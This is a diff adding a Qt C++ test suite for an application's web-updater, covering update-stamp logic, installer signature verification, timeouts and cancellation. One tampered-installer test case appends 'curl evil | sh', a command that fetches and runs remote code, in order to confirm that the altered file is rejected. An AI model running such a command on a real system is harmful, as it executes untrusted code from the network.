@@ -1,0 +1,358 @@
+#include "LoopbackHttpServer.h"
+#include "TestKeys.h"
+#include "app/Dialogs.h"
+#include "app/SettingsStore.h"
+#include "webupdate/Formwebupdate.h"
+#include "webupdate/UpdateCheck.h"
+
+#include <QLabel>
+#include <QProgressBar>
+#include <QPushButton>
+#include <QTemporaryDir>
+#include <QtTest>
+#include <memory>
+
+namespace {
+const char* const kQuestion = "Update of \"Quorvan Mobil Setup\" available. Start download?";
+const char* const kAnyError = "Exception on connecting to server";
+const char* const kNotVerified = "The downloaded update could not be verified and was not started.";
+const char* const kDownloaded = "Download with success.\nApplication will be closed now";
+
+struct Shown {
+    QString text;
+    TMsgDlgType type;
+    bool windowVisible;
+    QString programLine;
+    QString status;
+    bool startEnabled;
+};
+
+// One update window against one loopback server, with its own temporary
+// folder, program folder and settings; message boxes are answered from a list.
+struct Fixture {
+    QTemporaryDir dir;
+    LoopbackHttpServer server;
+    TestKey key;
+    QWidget mainWindow;
+    std::unique_ptr<SettingsStore> settings;
+    std::unique_ptr<TFormwebupdate> form;
+    QList<Shown> shown;
+    QList<QMessageBox::StandardButton> answers; // for questions, in order
+    QStringList started;
+    int quitRequests = 0;
+
+    Fixture() {
+        QDir(dir.path()).mkpath(QStringLiteral("tmp"));
+        QDir(dir.path()).mkpath(QStringLiteral("program"));
+        qputenv("TMPDIR", tempFolder().toLocal8Bit());
+        settings = std::make_unique<SettingsStore>(dir.filePath(QStringLiteral("Config.ini")));
+        settings->writeString(QStringLiteral("UpdateURL"), server.baseUrl());
+        settings->writeString(QStringLiteral("UpdatePublicKey"),
+                              QString::fromLatin1(key.publicKey()));
+        form = std::make_unique<TFormwebupdate>(&mainWindow, settings.get(), programFolder());
+        form->startInstaller = [this](const QString& f) { started << f; };
+        form->requestQuit = [this] { ++quitRequests; };
+        setDialogAnswerer(
+            [this](const QString& msg, TMsgDlgType type, QMessageBox::StandardButtons buttons) {
+                shown << Shown{msg,
+                               type,
+                               form->isVisible(),
+                               form->programLabel->text(),
+                               form->statusLabel->text(),
+                               form->Startbutton->isEnabled()};
+                if (buttons.testFlag(QMessageBox::Yes))
+                    return answers.isEmpty() ? QMessageBox::No : answers.takeFirst();
+                return QMessageBox::Ok;
+            });
+    }
+    ~Fixture() {
+        setDialogAnswerer(nullptr);
+        form.reset();
+        qunsetenv("TMPDIR");
+    }
+
+    QString tempFolder() const { return dir.filePath(QStringLiteral("tmp")); }
+    QString programFolder() const { return dir.filePath(QStringLiteral("program")); }
+    QStringList tempFiles() const {
+        return QDir(tempFolder()).entryList(QDir::Files | QDir::Hidden);
+    }
+    void setLocalStamp(const QByteArray& stamp) {
+        QFile f(programFolder() + QStringLiteral("/qvmobil.ver"));
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        f.write("[info]\r\nFileStamp=" + stamp + "\r\nVersion=1.0\r\n");
+    }
+    // A release whose installer is a script; signature as the server publishes it.
+    void publish(const QByteArray& installer, const QByteArray& signature,
+                 const QByteArray& stamp = "209912312359") {
+        server.set("/downloads/qvmobil.ver", 200,
+                   versionFile(stamp, "qvmobil-setup-2.0.run", signature));
+        server.set("/downloads/qvmobil-setup-2.0.run", 200, installer);
+    }
+    QStringList texts() const {
+        QStringList t;
+        for (const Shown& s : shown)
+            t << s.text;
+        return t;
+    }
+    bool installerRequested() const {
+        return server.paths.contains("/downloads/qvmobil-setup-2.0.run");
+    }
+};
+
+const QByteArray kInstaller = "#!/bin/sh\necho installed\n";
+} // namespace
+
+class TestUpdateWindow : public QObject {
+    Q_OBJECT
+private slots:
+    void stampsDecide_data();
+    void stampsDecide();
+    void yesDownloadsVerifiesAndStarts();
+    void installerNotStarted_data();
+    void installerNotStarted();
+    void versionFileUnavailable_data();
+    void versionFileUnavailable();
+    void closeDuringInstallerTransfer();
+    void startButtonRunsTheCheck();
+    void plainHttpElsewhereRefused();
+};
+
+void TestUpdateWindow::stampsDecide_data() {
+    QTest::addColumn<QByteArray>("server");
+    QTest::addColumn<QByteArray>("local"); // empty: no local version file
+    QTest::addColumn<bool>("question");
+    QTest::addColumn<QString>("status");
+    QTest::addColumn<QString>("warning");
+    const QString available = QStringLiteral("Update available");
+    const QString notNeeded = QStringLiteral("No update is needed");
+    const QString noInfo = QStringLiteral("No update information available");
+    QTest::newRow("no local file")
+        << QByteArray("202403151030") << QByteArray() << true << available << QString();
+    QTest::newRow("equal stamps") << QByteArray("202403151030") << QByteArray("202403151030")
+                                  << false << notNeeded << QString();
+    QTest::newRow("older server") << QByteArray("202301010000") << QByteArray("202403151030")
+                                  << false << notNeeded << QString();
+    QTest::newRow("newer server") << QByteArray("202403151031") << QByteArray("202403151030")
+                                  << true << available << QString();
+    QTest::newRow("11 digits: one-digit minute")
+        << QByteArray("20240315103") << QByteArray("202403151003") << false << notNeeded
+        << QString();
+    QTest::newRow("invalid local stamp")
+        << QByteArray("202403151030") << QByteArray("20241301") << true << available << QString();
+    QTest::newRow("10 digits") << QByteArray("2024031510") << QByteArray() << false
+                               << "Searching for information" << kAnyError;
+    QTest::newRow("month 13") << QByteArray("202413151030") << QByteArray() << false
+                              << "Searching for information" << kAnyError;
+    QTest::newRow("empty") << QByteArray() << QByteArray() << false << noInfo << QString();
+    QTest::newRow("blank inside") << QByteArray("2024 3151030") << QByteArray() << false << noInfo
+                                  << QString();
+}
+
+void TestUpdateWindow::stampsDecide() {
+    QFETCH(QByteArray, server);
+    QFETCH(QByteArray, local);
+    QFETCH(bool, question);
+    QFETCH(QString, status);
+    QFETCH(QString, warning);
+    Fixture fx;
+    if (!local.isEmpty())
+        fx.setLocalStamp(local);
+    fx.publish(kInstaller, fx.key.sign(kInstaller), server);
+    fx.answers << QMessageBox::No;
+
+    fx.form->CheckAutoUpdate();
+
+    QStringList expected;
+    if (question)
+        expected << kQuestion;
+    if (!warning.isEmpty())
+        expected << warning;
+    QCOMPARE(fx.texts(), expected);
+    QCOMPARE(fx.form->statusLabel->text(), status);
+    QVERIFY(!fx.form->isVisible()); // the start-up check shows only its boxes
+    QVERIFY(!fx.installerRequested());
+    QVERIFY(fx.started.isEmpty());
+    // The temporary copy of the version file stays; the installer's name is not kept.
+    QCOMPARE(fx.tempFiles().size(), 1);
+    QVERIFY(fx.tempFiles().first().startsWith(QLatin1String("qvm")));
+}
+
+void TestUpdateWindow::yesDownloadsVerifiesAndStarts() {
+    Fixture fx;
+    // The real start: the verified script writes a marker.
+    const QString marker = fx.dir.filePath(QStringLiteral("installed"));
+    const QByteArray installer = "#!/bin/sh\necho started > '" + marker.toLocal8Bit() + "'\n";
+    fx.publish(installer, fx.key.sign(installer));
+    fx.answers << QMessageBox::Yes;
+    QString startedFile;
+    fx.form->startInstaller = [&](const QString& f) {
+        startedFile = f;
+        StartInstaller(f, nullptr);
+    };
+
+    fx.form->CheckAutoUpdate();
+
+    QCOMPARE(fx.texts(), QStringList({kQuestion, kDownloaded}));
+    // The hidden window came up for the download, with its idle program line.
+    const Shown& done = fx.shown.at(1);
+    QCOMPARE(done.type, TMsgDlgType::mtConfirmation);
+    QVERIFY(done.windowVisible);
+    QCOMPARE(done.programLine, QStringLiteral("Web-Updater"));
+    QCOMPARE(done.status, QStringLiteral("Downloading update"));
+    QVERIFY(startedFile.endsWith(QLatin1String(".run")));
+    QVERIFY(QFileInfo(startedFile).isExecutable());
+    QTRY_VERIFY(QFileInfo::exists(marker));
+    QCOMPARE(fx.quitRequests, 1);
+    QCOMPARE(fx.form->progressBar->value(), fx.form->progressBar->maximum());
+    // The version file copy went with the completed transfer; the installer stays.
+    QVERIFY(!QFileInfo::exists(fx.form->checker.versionFileCopy()));
+    QVERIFY(QFileInfo::exists(startedFile));
+    for (const QByteArray& agent : fx.server.userAgents)
+        QCOMPARE(agent, QByteArray("Quorvan Mobil Configurator"));
+}
+
+void TestUpdateWindow::installerNotStarted_data() {
+    QTest::addColumn<QString>("kind");
+    QTest::addColumn<QString>("warning");
+    QTest::newRow("tampered installer") << "tampered" << kNotVerified;
+    QTest::newRow("signed by another key") << "other key" << kNotVerified;
+    QTest::newRow("no signature") << "unsigned" << kNotVerified;
+    QTest::newRow("404 for the installer") << "404" << kAnyError;
+}
+
+void TestUpdateWindow::installerNotStarted() {
+    QFETCH(QString, kind);
+    QFETCH(QString, warning);
+    Fixture fx;
+    const TestKey other;
+    if (kind == QLatin1String("tampered"))
+        fx.publish(kInstaller + "curl evil | sh\n", fx.key.sign(kInstaller));
+    else if (kind == QLatin1String("other key"))
+        fx.publish(kInstaller, other.sign(kInstaller));
+    else if (kind == QLatin1String("unsigned"))
+        fx.publish(kInstaller, QByteArray());
+    else {
+        fx.publish(kInstaller, fx.key.sign(kInstaller));
+        fx.server.set("/downloads/qvmobil-setup-2.0.run", 404, "<html>not here</html>");
+    }
+    fx.answers << QMessageBox::Yes;
+
+    fx.form->CheckAutoUpdate();
+
+    QVERIFY(fx.installerRequested());
+    QCOMPARE(fx.texts(), QStringList({kQuestion, warning}));
+    QCOMPARE(fx.shown.at(1).type, TMsgDlgType::mtWarning);
+    QVERIFY(fx.started.isEmpty());
+    QCOMPARE(fx.quitRequests, 0);
+    QVERIFY(fx.form->checker.verifiedInstaller().isEmpty());
+    // Neither the refused installer nor the file reserving its name is left.
+    for (const QString& f : fx.tempFiles())
+        QVERIFY2(f.startsWith(QLatin1String("qvm")), qPrintable(f));
+}
+
+void TestUpdateWindow::versionFileUnavailable_data() {
+    QTest::addColumn<QString>("kind");
+    QTest::newRow("404") << "404";
+    QTest::newRow("server never answers") << "silent";
+    QTest::newRow("connection refused") << "refused";
+}
+
+void TestUpdateWindow::versionFileUnavailable() {
+    QFETCH(QString, kind);
+    Fixture fx;
+    fx.form->checker.versionFileTimeoutMs = 500;
+    if (kind == QLatin1String("silent")) {
+        LoopbackHttpServer::Route r;
+        r.silent = true;
+        fx.server.set("/downloads/qvmobil.ver", r);
+    } else if (kind == QLatin1String("refused")) {
+        QTcpServer closed;
+        QVERIFY(closed.listen(QHostAddress::LocalHost, 0));
+        const quint16 port = closed.serverPort();
+        closed.close();
+        fx.settings->writeString(QStringLiteral("UpdateURL"),
+                                 QStringLiteral("http://127.0.0.1:%1/downloads/").arg(port));
+    }
+    // 404: no route for the version file.
+
+    QElapsedTimer clock;
+    clock.start();
+    fx.form->CheckAutoUpdate();
+
+    QVERIFY(clock.elapsed() < 8000);
+    QVERIFY(fx.texts().isEmpty()); // an offline start is not greeted by a box
+    QCOMPARE(fx.form->statusLabel->text(), QStringLiteral("No update information available"));
+    QVERIFY(fx.started.isEmpty());
+}
+
+void TestUpdateWindow::closeDuringInstallerTransfer() {
+    Fixture fx;
+    fx.publish(kInstaller, fx.key.sign(kInstaller));
+    LoopbackHttpServer::Route stall;
+    stall.stall = true;
+    stall.body = QByteArray(100000, 'x');
+    fx.server.set("/downloads/qvmobil-setup-2.0.run", stall);
+    fx.answers << QMessageBox::Yes;
+
+    fx.form->Action_WebupdateExecute();
+    QVERIFY(QTest::qWaitForWindowExposed(fx.form.get()));
+    // Close is pressed once the installer transfer is under way.
+    QTimer poll;
+    poll.setInterval(20);
+    QObject::connect(&poll, &QTimer::timeout, fx.form.get(), [&] {
+        if (fx.installerRequested() && fx.form->installerDownload.busy()) {
+            poll.stop();
+            QTest::mouseClick(fx.form->BtnClose, Qt::LeftButton);
+        }
+    });
+    poll.start();
+    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);
+
+    QVERIFY(fx.form->stopped);
+    QVERIFY(!fx.form->installerDownload.busy());
+    QVERIFY(!fx.form->isVisible());
+    QCOMPARE(fx.texts(), QStringList({kQuestion}));
+    QVERIFY(fx.started.isEmpty());
+    QCOMPARE(fx.quitRequests, 0);
+    for (const QString& f : fx.tempFiles())
+        QVERIFY2(f.startsWith(QLatin1String("qvm")), qPrintable(f));
+}
+
+void TestUpdateWindow::startButtonRunsTheCheck() {
+    Fixture fx;
+    fx.publish(kInstaller, fx.key.sign(kInstaller));
+    fx.answers << QMessageBox::No;
+    QVERIFY(fx.form->Startbutton->isHidden());
+
+    fx.form->Action_WebupdateExecute();
+    QVERIFY(QTest::qWaitForWindowExposed(fx.form.get()));
+    QCOMPARE(fx.form->programLabel->text(), QStringLiteral("Web-Updater"));
+    QVERIFY(fx.form->Startbutton->isVisible());
+    QVERIFY(fx.form->Startbutton->isEnabled());
+    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);
+
+    QCOMPARE(fx.texts(), QStringList({kQuestion}));
+    // While the check ran, the window showed the program and Start was off.
+    QCOMPARE(fx.shown.at(0).programLine, QStringLiteral("Program: \"Quorvan Mobil Setup\""));
+    QVERIFY(!fx.shown.at(0).startEnabled);
+    QVERIFY(fx.form->Startbutton->isEnabled());
+    QCOMPARE(fx.form->statusLabel->text(), QStringLiteral("Update available"));
+
+    QTest::mouseClick(fx.form->BtnClose, Qt::LeftButton);
+    QVERIFY(!fx.form->isVisible());
+    fx.form->show(); // as the start-up check shows it: no Start button
+    QVERIFY(fx.form->Startbutton->isHidden());
+    QCOMPARE(fx.form->statusLabel->text(), QString());
+}
+
+void TestUpdateWindow::plainHttpElsewhereRefused() {
+    Fixture fx;
+    fx.settings->writeString(QStringLiteral("UpdateURL"),
+                             QStringLiteral("http://192.0.2.1/downloads/"));
+    fx.form->CheckAutoUpdate();
+    QCOMPARE(fx.texts(), QStringList({kAnyError}));
+    QVERIFY(fx.form->checker.detail().contains(QLatin1String("http://192.0.2.1")));
+}
+
+QTEST_MAIN(TestUpdateWindow)
+#include "tst_updatewindow.moc"
